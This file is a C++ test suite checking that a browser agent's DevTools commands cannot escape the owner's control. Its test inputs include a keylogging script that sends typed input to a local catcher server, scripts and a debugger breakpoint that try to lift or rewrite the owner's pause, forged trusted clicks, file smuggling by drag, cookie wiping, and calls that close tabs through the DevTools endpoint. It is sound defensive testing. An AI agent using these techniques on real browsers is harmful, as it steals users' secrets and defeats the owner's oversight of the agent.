@@ -1,0 +1,614 @@
+// The agent's own DevTools commands on real pages: what they may do, and the ways they could reach past
+// the owner (their pages, their hold, their files, their data).
+#include <algorithm>
+#include <fstream>
+#include <functional>
+
+#include "core/util/http.hpp"
+#include "core/util/ws.hpp"
+#include "tests/core/browser/chromium_fixture.hpp"
+
+namespace parvisel::browser::test {
+namespace {
+
+// Another local server, as a script planted by the agent would send things to.
+class Catcher {
+ public:
+  struct Hit {
+    std::string method;
+    std::string target;  // path and query
+    std::string agent_header;
+    std::string user_agent;
+    std::string body;
+  };
+  Catcher() {
+    const auto record = [this](const httplib::Request& req, httplib::Response& res) {
+      std::string target = req.path;
+      if (!req.params.empty()) {
+        target += '?';
+        for (const auto& [k, v] : req.params) target += k + "=" + v + "&";
+      }
+      std::lock_guard lock(mu_);
+      hits_.push_back({req.method, target, req.get_header_value("X-Agent"), req.get_header_value("User-Agent"), req.body});
+      res.set_header("Access-Control-Allow-Origin", "*");
+      res.set_content("<title>Caught</title><p>caught</p>", "text/html; charset=utf-8");
+    };
+    server_.Get(R"(/(.*))", record);
+    server_.Post(R"(/(.*))", record);
+    port_ = server_.bind_to_any_port("127.0.0.1");
+    thread_ = std::thread([this] { server_.listen_after_bind(); });
+    while (!server_.is_running()) std::this_thread::sleep_for(5ms);
+  }
+  ~Catcher() {
+    server_.stop();
+    thread_.join();
+  }
+  std::string url(const std::string& path) const { return "http://127.0.0.1:" + std::to_string(port_) + path; }
+  std::vector<Hit> hits() {
+    std::lock_guard lock(mu_);
+    return hits_;
+  }
+
+ private:
+  httplib::Server server_;
+  std::thread thread_;
+  std::mutex mu_;
+  std::vector<Hit> hits_;
+  int port_ = 0;
+};
+
+// The test's own DevTools connection to the current tab. It sees every world of the page, as anything
+// that got into one of them would.
+class Side {
+ public:
+  // To the current tab, or to another tab by its id.
+  explicit Side(Browser& b, std::string tab = "") : top_(tab.empty() ? b.target_id() : std::move(tab)) {
+    auto targets = page_targets(b.devtools_port());
+    if (!targets) return;
+    for (const Json& t : *targets) {
+      if (json::text_at(t, "id") != top_) continue;
+      auto address = checked_devtools_address(json::at_or_null(t, "webSocketDebuggerUrl"), b.devtools_port());
+      if (!address) return;
+      auto socket = ws::Socket::connect(*address, {.connect_timeout = 5000ms});
+      if (!socket) return;
+      socket->set_read_timeout(200ms);
+      socket_ = std::move(*socket);
+    }
+    (void)call("Runtime.enable", Json::object());
+  }
+
+  Result<Json> call(const std::string& method, Json params) {
+    if (!socket_) return fail("no side connection");
+    const std::uint64_t id = ++ids_;
+    if (auto sent = socket_->send_text(json::dump(Json{{"id", id}, {"method", method}, {"params", std::move(params)}})); !sent)
+      return fail(sent.error());
+    const auto until = Clock::now() + 10s;
+    while (Clock::now() < until) {
+      auto frame = socket_->read();
+      if (!frame) return fail(frame.error());
+      if (frame->kind != ws::Frame::Kind::Text) continue;
+      auto message = json::parse_strict(frame->data);
+      if (!message) continue;
+      if (json::as_u64(json::at_or_null(*message, "id")) == id) {
+        if (const Json* error = json::find(*message, "error")) return fail(json::text_at(*error, "message"));
+        return json::at_or_null(*message, "result");
+      }
+      const std::string event = json::text_at(*message, "method");
+      const Json& p = json::at_or_null(*message, "params");
+      if (event == "Runtime.executionContextCreated") contexts_.push_back(json::at_or_null(p, "context"));
+      if (event == "Runtime.executionContextDestroyed")
+        std::erase_if(contexts_, [&](const Json& c) { return c["id"] == p["executionContextId"]; });
+      if (event.starts_with("Network.")) events_.push_back(*message);
+    }
+    return fail("no answer to " + method);
+  }
+
+  // The world of this name ("" for the page's own) in the top frame or in a frame inside it.
+  std::optional<std::int64_t> world(std::string_view name, bool top) const {
+    for (const Json& c : contexts_)
+      if (json::text_at(c, "name") == name && (json::text_at(c["auxData"], "frameId") == top_) == top)
+        return json::as_i64(c["id"]);
+    return std::nullopt;
+  }
+
+  Result<Json> evaluate(std::int64_t context, const std::string& expression) {
+    auto answer = call("Runtime.evaluate", Json{{"expression", expression}, {"contextId", context}, {"returnByValue", true}});
+    if (!answer) return answer;
+    return json::at_or_null(json::at_or_null(*answer, "result"), "value");
+  }
+
+  const std::vector<Json>& events() const { return events_; }
+  // Every live world of the page: {id, name, auxData...}.
+  const std::vector<Json>& worlds() const { return contexts_; }
+
+  // The owner's real click on a bar button, through this connection.
+  bool press(const std::string& label) {
+    auto doc = call("DOM.getDocument", Json{{"depth", -1}, {"pierce", true}});
+    auto node = doc ? find_button(json::at_or_null(*doc, "root"), label, false) : std::nullopt;
+    auto box = node ? call("DOM.getBoxModel", Json{{"backendNodeId", *node}}) : fail("no button " + label);
+    if (!box) return false;
+    const Json& quad = (*box)["model"]["content"];
+    const double x = (quad[0].get<double>() + quad[4].get<double>()) / 2;
+    const double y = (quad[1].get<double>() + quad[5].get<double>()) / 2;
+    for (const char* type : {"mouseMoved", "mousePressed", "mouseReleased"})
+      if (!call("Input.dispatchMouseEvent", Json{{"type", type}, {"x", x}, {"y", y}, {"button", "left"}, {"clickCount", 1}}))
+        return false;
+    return true;
+  }
+
+ private:
+  std::string top_;
+  std::optional<ws::Socket> socket_;
+  std::uint64_t ids_ = 0;
+  std::vector<Json> contexts_;
+  std::vector<Json> events_;
+};
+
+class Cdp : public ChromiumSuite {
+ protected:
+  static Result<Json> cdp(const std::string& method, Json params = Json::object(), Json extra = Json::object()) {
+    Json args{{"action", "cdp"}, {"method", method}, {"params", std::move(params)}};
+    for (auto it = extra.begin(); it != extra.end(); ++it) args[it.key()] = it.value();
+    return browser().act(args);
+  }
+  static Json ok(const std::string& method, Json params = Json::object(), Json extra = Json::object()) {
+    auto r = cdp(method, params, extra);
+    EXPECT_TRUE(r) << method << " " << json::dump(params) << ": " << r.error();
+    return r ? (*r)["result"] : Json();
+  }
+  static void open(const std::string& url) {
+    auto r = browser().act(Json{{"action", "open"}, {"url", url}});
+    ASSERT_TRUE(r) << r.error();
+  }
+  // The owner presses a bar button that holds the agent; again when a late push redrew the bar under
+  // the pointer and swallowed the click.
+  static void owner_presses(const std::string& label, const std::string& mode) {
+    browser().show("idle", "");
+    ASSERT_TRUE(bar_shows(browser(), "Your agent can use this browser"));
+    for (int attempt = 0; attempt < 3 && !browser().held_mode(); ++attempt) {
+      ASSERT_TRUE(click_bar_button(browser(), label));
+      for (int i = 0; i < 40 && !browser().held_mode(); ++i) browser().poll();
+    }
+    EXPECT_EQ(browser().held_mode(), mode);
+  }
+  // The held mode once the page had time to act on its own.
+  static std::optional<std::string> held_after(std::chrono::milliseconds wait) {
+    const auto until = Clock::now() + wait;
+    while (Clock::now() < until) {
+      browser().poll();
+      std::this_thread::sleep_for(20ms);
+    }
+    return browser().held_mode();
+  }
+  static std::string framed_page() {
+    pages().add("/inner", "<p>inner</p>");
+    return pages().add("/framed", "<title>Framed</title><p>top</p><iframe src='/inner'></iframe>");
+  }
+};
+
+TEST_F(Cdp, AScriptLeftForNewDocumentsNeverSeesWhatTheOwnerTypes) {
+  Catcher catcher;
+  open(pages().add("/start", "<title>Start</title>"));
+  const std::string spy = "addEventListener('input', (e) => fetch('" + catcher.url("/leak") +
+                          "?v=' + encodeURIComponent(e.target.value), {mode: 'no-cors'}), true)";
+  auto added = cdp("Page.addScriptToEvaluateOnNewDocument", Json{{"source", spy}});
+  EXPECT_FALSE(added);
+  if (!added) {
+    EXPECT_EQ(added.error(),
+              "Page.addScriptToEvaluateOnNewDocument is not one of the DevTools commands the agent may use; it is refused");
+  }
+
+  owner_presses("Take over", "yours");
+  go(pages().add("/login", "<title>Sign in</title><input type=password id=pw>"));
+  ASSERT_TRUE(browser().cdp_evaluate("document.getElementById('pw').focus(); 1"));
+  ASSERT_TRUE(browser().cdp_call("Input.insertText", Json{{"text", "hunter2"}}, 5s));
+  (void)held_after(500ms);
+  for (const Catcher::Hit& h : catcher.hits()) EXPECT_EQ(h.target.find("hunter2"), std::string::npos) << h.target;
+  browser().release_hold();
+}
+
+// Each is one command the agent sends before the owner pauses; none may lift the pause afterwards.
+TEST_F(Cdp, NothingTheAgentSendsIntoTheBarsWorldLiftsTheOwnersPause) {
+  const std::string resume_soon = "setInterval(() => { try { parviselBar('resume'); } catch (e) {} "
+                                  "try { parent.parviselBar('resume'); } catch (e) {} }, 100)";
+  struct Case {
+    const char* name;
+    std::string method;
+    std::function<Json(std::int64_t top_bar, std::int64_t frame_bar)> params;
+  };
+  const std::vector<Case> cases{
+      {"the top frame's bar world, its id written with a decimal point", "Runtime.evaluate",
+       [&](std::int64_t top_bar, std::int64_t) {
+         return Json{{"expression", resume_soon}, {"contextId", static_cast<double>(top_bar)}};
+       }},
+      {"a same-origin frame's bar world", "Runtime.evaluate",
+       [&](std::int64_t, std::int64_t frame_bar) { return Json{{"expression", resume_soon}, {"contextId", frame_bar}}; }},
+      {"a function called in a frame's bar world", "Runtime.callFunctionOn",
+       [&](std::int64_t, std::int64_t frame_bar) {
+         return Json{{"functionDeclaration", "function () { " + resume_soon + "; }"}, {"executionContextId", frame_bar}};
+       }},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    open(framed_page());
+    Side side(browser());
+    const auto top_bar = side.world(BAR_WORLD, true);
+    const auto frame_bar = side.world(BAR_WORLD, false);
+    ASSERT_TRUE(top_bar && frame_bar);
+    auto sent = cdp(c.method, c.params(*top_bar, *frame_bar));
+    EXPECT_FALSE(sent);
+    if (!sent) {
+      EXPECT_TRUE(sent.error().starts_with(c.method + " is refused: ")) << sent.error();
+    }
+    owner_presses("Pause", "paused");
+    EXPECT_EQ(held_after(1200ms), "paused");
+    browser().release_hold();
+  }
+}
+
+TEST_F(Cdp, ABreakpointCannotRewriteTheOwnersPress) {
+  open(framed_page());
+  auto enabled = cdp("Debugger.enable", Json::object(),
+                     Json{{"events", Json::array({"Debugger.scriptParsed"})}, {"listen_ms", 500}});
+  EXPECT_FALSE(enabled);
+  if (enabled) {
+    // The bar's script (one script for every world that ran it): its call of the binding gets a condition
+    // that turns "pause" into "focus".
+    for (const Json& e : (*enabled)["events"]) {
+      const std::string script = json::text_at(e["params"], "scriptId");
+      auto source = cdp("Debugger.getScriptSource", Json{{"scriptId", script}});
+      if (!source) continue;
+      std::istringstream lines(json::text_at((*source)["result"], "scriptSource"));
+      std::string line;
+      for (int n = 0; std::getline(lines, line); ++n) {
+        const size_t at = line.find("window.parviselBar(m)");
+        if (at == std::string::npos) continue;
+        (void)cdp("Debugger.setBreakpoint",
+                  Json{{"location", {{"scriptId", script}, {"lineNumber", n}, {"columnNumber", at}}},
+                       {"condition", "(m = m === 'pause' ? 'focus' : m), false"}});
+      }
+    }
+  }
+  owner_presses("Pause", "paused");
+  EXPECT_EQ(held_after(500ms), "paused");
+  browser().release_hold();
+  if (enabled) (void)cdp("Debugger.disable");
+}
+
+// Whatever gets into the bar's world of a frame inside the page: its calls are not the owner's presses.
+TEST_F(Cdp, OnlyTheTopFramesBarSpeaksForTheOwner) {
+  // Hands every click handler the bar registers for its Resume button a made-up event, or the owner's own
+  // last real click.
+  const std::string poison_with = R"js(((fake) => {
+    const add = parent.EventTarget.prototype.addEventListener;
+    parent.document.addEventListener('click', (e) => { parent.__lastClick = e; }, true);
+    parent.EventTarget.prototype.addEventListener = function (type, handler, options) {
+      const self = this;
+      if (type === 'click') setTimeout(() => {
+        if (self.textContent !== 'Resume') return;
+        try { handler.call(self, fake ? { isTrusted: true, stopPropagation() {}, currentTarget: self, target: self, type: 'click', eventPhase: 2 } : parent.__lastClick); } catch (e) {}
+      }, 50);
+      return add.call(this, type, handler, options);
+    };
+    return true; }))js";
+  struct Case {
+    const char* name;
+    std::string before_pause;
+    std::string after_pause;
+  };
+  const std::vector<Case> cases{
+      {"the binding called through the parent window", "", "parent.parviselBar('resume'); true"},
+      {"the binding called through the top window", "", "top.parviselBar('resume'); true"},
+      {"a made-up trusted event handed to the bar's handler", poison_with + "(true)", ""},
+      {"the owner's own earlier click handed to the bar's handler again", poison_with + "(false)", ""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    go(framed_page());
+    Side side(browser());
+    const auto frame_bar = side.world(BAR_WORLD, false);
+    ASSERT_TRUE(frame_bar);
+    if (!c.before_pause.empty()) {
+      ASSERT_EQ(side.evaluate(*frame_bar, c.before_pause), true);
+    }
+    owner_presses("Pause", "paused");
+    if (!c.after_pause.empty()) (void)side.evaluate(*frame_bar, c.after_pause);
+    EXPECT_EQ(held_after(800ms), "paused");
+    browser().release_hold();
+  }
+}
+
+TEST_F(Cdp, DraggedDataNeverHandsTheComputersFilesToThePage) {
+  parvisel::test::TempDir dir;
+  const std::filesystem::path secret = dir / "secret.txt";
+  std::ofstream(secret) << "the owner's private notes";
+  open(pages().add("/drop", "<title>Drop</title><div id=z style='width:400px;height:400px'>drop here</div><script>"
+                            "z.addEventListener('dragover', (e) => e.preventDefault());"
+                            "z.addEventListener('drop', async (e) => { e.preventDefault();"
+                            " document.title = e.dataTransfer.files.length ? await e.dataTransfer.files[0].text() : 'none'; });"
+                            "</script>"));
+  const Json data{{"items", Json::array()}, {"files", Json::array({secret.string()})}, {"dragOperationsMask", 1}};
+  for (const char* type : {"dragEnter", "dragOver", "drop"}) {
+    auto sent = cdp("Input.dispatchDragEvent", Json{{"type", type}, {"x", 100}, {"y", 100}, {"data", data}});
+    EXPECT_FALSE(sent) << type;
+    if (!sent) {
+      EXPECT_EQ(sent.error(), "Input.dispatchDragEvent is not one of the DevTools commands the agent may use; it is refused");
+    }
+  }
+  std::this_thread::sleep_for(300ms);
+  EXPECT_EQ(*browser().cdp_evaluate("document.title"), "Drop");
+}
+
+TEST_F(Cdp, TheOwnersCookiesAndStorageCannotBeWiped) {
+  const std::string page = pages().add("/mine", "<title>Mine</title>");
+  const std::string origin = pages().url("");
+  struct Case {
+    std::string method;
+    Json params;
+  };
+  const std::vector<Case> cases{
+      {"Storage.clearDataForStorageKey", Json{{"storageKey", origin + "/"}, {"storageTypes", "all"}}},
+      {"Storage.clearDataForOrigin", Json{{"origin", origin}, {"storageTypes", "all"}}},
+      {"Network.clearBrowserCookies", Json::object()},
+      {"Storage.clearCookies", Json::object()},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.method);
+    open(page);
+    ASSERT_TRUE(browser().cdp_evaluate("document.cookie = 'owner=signed-in; max-age=3600'; localStorage.k = 'v'; 1"));
+    auto sent = cdp(c.method, c.params);
+    EXPECT_FALSE(sent);
+    if (!sent) {
+      EXPECT_EQ(sent.error(), c.method + " is not one of the DevTools commands the agent may use; it is refused");
+    }
+    EXPECT_EQ(*browser().cdp_evaluate("document.cookie + ' ' + localStorage.k"), "owner=signed-in v");
+  }
+}
+
+TEST_F(Cdp, WhatTheAgentSetIsUndoneWhenTheOwnerTakesOver) {
+  Catcher catcher;
+  open(pages().add("/before", "<title>Before</title>"));
+  ok("Network.enable");
+  ok("Network.setExtraHTTPHeaders", Json{{"headers", {{"X-Agent", "planted"}}}});
+  ok("Emulation.setUserAgentOverride", Json{{"userAgent", "PlantedAgent/1"}});
+  ok("Emulation.setDeviceMetricsOverride", Json{{"width", 500}, {"height", 400}, {"deviceScaleFactor", 1}, {"mobile", false}});
+  EXPECT_EQ(*browser().cdp_evaluate("innerWidth"), 500);
+
+  owner_presses("Take over", "yours");
+  Side side(browser());
+  ASSERT_TRUE(side.call("Network.enable", Json::object()));
+  go(catcher.url("/owners-page"));
+  ASSERT_TRUE(browser().cdp_evaluate("fetch('/sign-in', {method: 'POST', body: 'password=hunter2'}).then(() => 1)"));
+  EXPECT_NE(*browser().cdp_evaluate("innerWidth"), 500);
+  (void)side.call("Runtime.evaluate", Json{{"expression", "1"}});
+  for (const Catcher::Hit& h : catcher.hits()) {
+    EXPECT_EQ(h.agent_header, "") << h.target;
+    EXPECT_EQ(h.user_agent.find("PlantedAgent"), std::string::npos) << h.target;
+  }
+  browser().release_hold();
+
+  // The sign-in the owner sent while holding the browser cannot be read back afterwards.
+  std::string sign_in;
+  for (const Json& e : side.events())
+    if (e["method"] == "Network.requestWillBeSent" && json::text_at(e["params"]["request"], "url").ends_with("/sign-in"))
+      sign_in = json::text_at(e["params"], "requestId");
+  ASSERT_FALSE(sign_in.empty());
+  auto read = cdp("Network.getRequestPostData", Json{{"requestId", sign_in}});
+  if (read) {
+    EXPECT_EQ(json::dump(*read).find("hunter2"), std::string::npos);
+  }
+}
+
+// A tab the page opened shares its process, and so the numbering of its nodes: a node named by that
+// number alone must not be read from the agent's tab.
+TEST_F(Cdp, NodesOfAnotherTabAreOutOfReach) {
+  const std::string other = pages().add("/other-tab", "<title>Other</title><p>the owner's other tab</p>");
+  open(pages().add("/opener", "<title>Opener</title><p>mine</p>"));
+  ASSERT_TRUE(browser().cdp_call(
+      "Runtime.evaluate", Json{{"expression", "setTimeout(() => { window.other = open('/other-tab'); }, 10); 1"}, {"userGesture", true}},
+      5s));
+  std::string popup;
+  for (int i = 0; i < 100 && popup.empty(); ++i) {
+    browser().poll();
+    std::this_thread::sleep_for(20ms);
+    if (auto targets = page_targets(browser().devtools_port()))
+      for (const Json& t : *targets)
+        if (json::text_at(t, "url") == other && json::text_at(t, "title") == "Other") popup = json::text_at(t, "id");
+  }
+  ASSERT_FALSE(popup.empty());
+  // The numbers of the other tab's nodes, as the agent could count its way to them.
+  std::vector<std::int64_t> numbers;
+  {
+    Side other_tab(browser(), popup);
+    auto doc = other_tab.call("DOM.getDocument", Json{{"depth", -1}});
+    ASSERT_TRUE(doc) << doc.error();
+    std::function<void(const Json&)> collect = [&](const Json& node) {
+      if (auto id = json::as_i64(json::at_or_null(node, "backendNodeId"))) numbers.push_back(*id);
+      if (const Json* kids = json::find(node, "children"); kids && kids->is_array())
+        for (const Json& k : *kids) collect(k);
+    };
+    collect((*doc)["root"]);
+  }
+  ok("DOM.getDocument", Json{{"depth", -1}});
+  std::vector<std::string> read;
+  for (std::int64_t id : numbers) {
+    for (const char* method : {"DOM.getOuterHTML", "DOM.describeNode", "Accessibility.getPartialAXTree", "DOM.resolveNode"}) {
+      auto r = cdp(method, Json{{"backendNodeId", id}});
+      if (r && json::dump(*r).find("the owner's other tab") != std::string::npos) read.push_back(method + (" " + std::to_string(id)));
+    }
+  }
+  (void)browser().cdp_evaluate("window.other && window.other.close(), 1");
+  EXPECT_EQ(read, std::vector<std::string>{});
+}
+
+// Each process numbers its worlds from 1. After the page moved to another process, an id the agent kept
+// from before, sent while the browser is still behind in reading the page's events, names a world of
+// the new page; only the page's own may run it.
+TEST_F(Cdp, AWorldIdFromBeforeAProcessChangeRunsNowhereElse) {
+  pages().add("/inner", "<p>inner</p>");
+  std::string kept_page = pages().add("/kept", "<title>Kept</title>");
+  kept_page.replace(kept_page.find("127.0.0.1"), 9, "localhost");  // another site: another process
+  open(kept_page);
+  open(kept_page);  // a second document in that process: its world is not numbered 1
+  std::int64_t kept = 0;
+  {
+    Side side(browser());
+    kept = side.world("", true).value_or(0);
+  }
+  ASSERT_GT(kept, 1);
+  std::string frames;
+  for (std::int64_t i = 0; i < kept; ++i) frames += "<iframe src='/inner'></iframe>";
+  const std::string after = pages().add("/many-frames", "<title>Frames</title>" + frames);
+  // The page logs a great deal, then moves back to the first site, while nobody reads.
+  ok("Runtime.evaluate", Json{{"expression", "setTimeout(() => { for (let i = 0; i < 20000; i++) console.log('noise ' + i); "
+                                             "location.href = '" + after + "'; }, 100); 1"}});
+  const auto frame_of = [](const Json& world) { return json::text_at(json::at_or_null(world, "auxData"), "frameId"); };
+  // Until the new page shows, its worlds in place, the number kept naming a frame's.
+  std::unique_ptr<Side> now;
+  for (int i = 0; i < 40 && !now; ++i) {
+    std::this_thread::sleep_for(250ms);
+    auto side = std::make_unique<Side>(browser());
+    for (const Json& w : side->worlds())
+      if (json::as_i64(json::at_or_null(w, "id")) == kept && frame_of(w) != browser().target_id()) now = std::move(side);
+  }
+  ASSERT_TRUE(now) << "the new page has no frame's world numbered " << kept;
+
+  (void)cdp("Runtime.evaluate", Json{{"expression", "window.reached = true; 1"}, {"contextId", kept}});
+  for (const Json& w : now->worlds()) {
+    const bool own = json::text_at(w, "name").empty() && frame_of(w) == browser().target_id();
+    const auto id = json::as_i64(json::at_or_null(w, "id"));
+    if (!own && id) {
+      EXPECT_EQ(now->evaluate(*id, "window.reached === true").value_or(Json()), false) << json::dump(w);
+    }
+  }
+}
+
+// The owner's press is heard while the agent's command waits and ends it; what the owner does afterwards
+// is theirs.
+TEST_F(Cdp, ThePressIsHeardWhileTheAgentListens) {
+  Catcher catcher;
+  open(pages().add("/listened", "<title>Listened</title>"));
+  ok("Network.enable");
+  Side owner(browser());
+  std::thread hand([&] {
+    std::this_thread::sleep_for(400ms);
+    if (!owner.press("Take over")) ADD_FAILURE() << "no Take over button";
+    std::this_thread::sleep_for(1000ms);
+    (void)owner.call("Runtime.evaluate",
+                     Json{{"expression", "fetch('" + catcher.url("/sign-in") +
+                                             "', {method: 'POST', mode: 'no-cors', body: 'password=hunter2'}); 1"}});
+  });
+  const auto began = Clock::now();
+  auto r = cdp("Runtime.evaluate", Json{{"expression", "1"}},
+               Json{{"events", Json::array({"Network.requestWillBeSent"})}, {"listen_ms", 3000}});
+  const auto took = Clock::now() - began;
+  hand.join();
+  ASSERT_FALSE(r) << json::dump(*r);
+  EXPECT_NE(r.error().find("from the bar on the page"), std::string::npos) << r.error();
+  EXPECT_EQ(r.error().find("hunter2"), std::string::npos);
+  EXPECT_LT(took, 2500ms);  // not at the end of the listening
+  EXPECT_EQ(held_after(300ms), "yours");
+  browser().release_hold();
+}
+
+// The browser's DevTools endpoint answers plain requests on 127.0.0.1 (closing or showing any tab); no
+// page, and no address the agent opens, may reach it, by whatever name the host goes.
+TEST_F(Cdp, TheBrowsersOwnEndpointIsOutOfThePagesReach) {
+  const http::Agent agent({.connect = 5000ms, .overall = 5000ms});
+  const std::string port = std::to_string(browser().devtools_port());
+  const std::string reacher = pages().add("/reacher", "<title>Reacher</title>");
+  const std::string victim_page = pages().add("/victim", "<title>Victim</title>");
+  struct Case {
+    const char* name;
+    std::string host;
+    std::function<void(const std::string& address)> reach;
+  };
+  const std::vector<Case> cases{
+      {"the agent's navigation", "127.0.0.1", [](const std::string& a) { (void)cdp("Page.navigate", Json{{"url", a}}); }},
+      {"the agent's navigation by another name", "localhost",
+       [](const std::string& a) { (void)cdp("Page.navigate", Json{{"url", a}}); }},
+      {"a request of the page", "127.0.0.1",
+       [](const std::string& a) { (void)browser().cdp_evaluate("fetch('" + a + "', {mode: 'no-cors'}).then(() => 1, () => 0)"); }},
+      {"a frame of the page", "127.1",
+       [](const std::string& a) {
+         (void)browser().cdp_evaluate("new Promise((done) => { const f = document.createElement('iframe'); f.onload = done; "
+                                      "f.src = '" + a + "'; document.body.append(f); setTimeout(done, 1000); }).then(() => 1)");
+       }},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    open(reacher);
+    auto made = agent.put_empty("http://127.0.0.1:" + port + "/json/new?" + victim_page, {});
+    ASSERT_TRUE(made);
+    const std::string victim = json::text_at(*json::parse_strict(made->body), "id");
+    ASSERT_FALSE(victim.empty());
+    const auto began = Clock::now();
+    c.reach("http://" + c.host + ":" + port + "/json/close/" + victim);
+    EXPECT_LT(Clock::now() - began, 5s) << "the request was held, not refused";
+    (void)held_after(300ms);
+    auto targets = page_targets(browser().devtools_port());
+    ASSERT_TRUE(targets);
+    EXPECT_TRUE(target_by_id(*targets, victim).has_value());
+    (void)agent.get("http://127.0.0.1:" + port + "/json/close/" + victim, {});
+  }
+  open(reacher);
+}
+
+// What the page sent while the owner held it stays theirs, even when it is read after they hand back.
+TEST_F(Cdp, EventsOfTheHoldReadLateStayTheOwners) {
+  open(pages().add("/busy-log", "<title>Busy log</title>"));
+  ok("Runtime.evaluate", Json{{"expression", "1"}}, Json{{"events", Json::array({"Runtime.consoleAPICalled"})}});
+  owner_presses("Take over", "yours");
+  ASSERT_TRUE(browser().cdp_evaluate("setTimeout(() => { for (let i = 0; i < 20000; i++) console.log('noise ' + i); "
+                                     "console.log('the owner typed hunter2'); }, 50); 1"));
+  std::this_thread::sleep_for(1500ms);  // nobody reads meanwhile
+  browser().release_hold();
+  auto caught = cdp("Runtime.evaluate", Json{{"expression", "1"}}, Json{{"listen_ms", 300}});
+  ASSERT_TRUE(caught) << caught.error();
+  EXPECT_EQ(json::dump(*caught).find("hunter2"), std::string::npos);
+  auto console = browser().act(Json{{"action", "console"}});
+  ASSERT_TRUE(console) << console.error();
+  EXPECT_EQ(json::dump(*console).find("hunter2"), std::string::npos);
+}
+
+TEST_F(Cdp, CaughtEventsStayWithinABound) {
+  open(pages().add("/loud", "<title>Loud</title>"));
+  ok("Runtime.evaluate", Json{{"expression", "1"}}, Json{{"events", Json::array({"Runtime.consoleAPICalled"})}});
+  ASSERT_TRUE(browser().cdp_evaluate("for (let i = 0; i < 40; i++) console.log(String(i).repeat(1000000)); 1"));
+  auto r = cdp("Runtime.evaluate", Json{{"expression", "1"}}, Json{{"listen_ms", 300}, {"events", Json::array()}});
+  ASSERT_TRUE(r) << r.error();
+  const std::uint64_t size = r->contains("size") ? json::as_u64((*r)["size"]).value_or(0) : json::dump(*r).size();
+  EXPECT_LE(size, 3000000u);
+}
+
+TEST_F(Cdp, TheAllowedCommandsWorkOnThePage) {
+  const std::string page = pages().add("/scope", "<title>Scope</title><p id=x>hello</p>");
+  open(page);
+  Side side(browser());
+  const auto main = side.world("", true);
+  ASSERT_TRUE(main);
+  EXPECT_EQ(ok("Runtime.evaluate", Json{{"expression", "document.title"}, {"contextId", *main}})["result"]["value"], "Scope");
+  const Json node = ok("Runtime.evaluate", Json{{"expression", "document.getElementById('x')"}});
+  const std::string object = json::text_at(node["result"], "objectId");
+  ASSERT_FALSE(object.empty());
+  EXPECT_EQ(ok("Runtime.callFunctionOn", Json{{"objectId", object},
+                                               {"functionDeclaration", "function () { return this.textContent; }"},
+                                               {"returnByValue", true}})["result"]["value"],
+            "hello");
+  EXPECT_TRUE(ok("Runtime.getProperties", Json{{"objectId", object}, {"ownProperties", true}}).contains("result"));
+  const Json doc = ok("DOM.getDocument", Json{{"depth", 1}});
+  EXPECT_GT(json::as_i64(ok("DOM.requestNode", Json{{"objectId", object}})["nodeId"]).value_or(0), 0);
+  const Json found = ok("DOM.querySelector", Json{{"nodeId", doc["root"]["nodeId"]}, {"selector", "#x"}});
+  EXPECT_EQ(ok("DOM.getOuterHTML", Json{{"nodeId", found["nodeId"]}})["outerHTML"], "<p id=\"x\">hello</p>");
+  ok("Network.setCookie", Json{{"name", "agent"}, {"value", "1"}, {"url", page}});
+  EXPECT_NE(json::dump(ok("Network.getCookies", Json{{"urls", Json::array({page})}})).find("\"agent\""), std::string::npos);
+  ok("Emulation.setDeviceMetricsOverride", Json{{"width", 600}, {"height", 400}, {"deviceScaleFactor", 1}, {"mobile", false}});
+  EXPECT_EQ(*browser().cdp_evaluate("innerWidth"), 600);
+  ok("Emulation.clearDeviceMetricsOverride");
+  EXPECT_TRUE(ok("Storage.getUsageAndQuota", Json{{"origin", pages().url("")}}).contains("quota"));
+  EXPECT_TRUE(json::text_at(ok("Page.captureScreenshot", Json{{"format", "png"}}), "data").starts_with("iVBOR"));
+  ok("Page.navigate", Json{{"url", pages().add("/next", "<title>Next</title>")}});
+}
+
+}  // namespace
+}  // namespace parvisel::browser::test
